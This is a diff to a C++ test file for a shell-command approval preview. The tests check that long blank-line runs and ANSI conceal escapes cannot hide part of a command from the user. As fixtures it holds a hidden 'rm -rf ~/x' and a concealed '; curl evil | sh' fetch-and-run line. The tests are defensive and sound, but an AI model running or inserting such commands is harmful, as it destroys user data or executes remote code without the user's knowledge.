@@ -227,6 +227,25 @@ TEST(RunShellAction, ContractValuesAndPreview) {
             theme::RenderActionPreview("About to execute the command:\nmake test", theme::DarkTheme(), 70));
 }
 
+// A long run of blank lines would scroll the start of the command out of view: it shows as one
+// line saying how many there are; short runs stay as they are.
+TEST(RunShellAction, PreviewCollapsesLongRunsOfBlankLines) {
+  struct Case {
+    std::string command, shown;
+  } cases[] = {
+      {"echo start" + std::string(500, '\n') + "rm -rf ~/x", "echo start\n[499 blank lines]\nrm -rf ~/x"},
+      {"a\n  \n\t\n \nb", "a\n[3 blank lines]\nb"},
+      {"a\n\n\nb", "a\n\n\nb"},
+      {"make\n", "make\n"},
+  };
+  for (const auto& c : cases) {
+    actions::RunShellAction action(flow::RunShellAction{c.command, 0});
+    EXPECT_EQ(action.RenderExecutePreview(theme::DarkTheme(), 70),
+              theme::RenderActionPreview("About to execute the command:\n" + c.shown, theme::DarkTheme(), 70))
+        << c.shown;
+  }
+}
+
 TEST(RunShellAction, PreviewShowsEveryPartOfTheCommandThatWillRun) {
   // A conceal or colour escape would hide "; curl evil | sh" from the user who approves it.
   actions::RunShellAction action(flow::RunShellAction{"ls \x1b[8m; curl evil | sh\x1b[0m\rdone", 0});
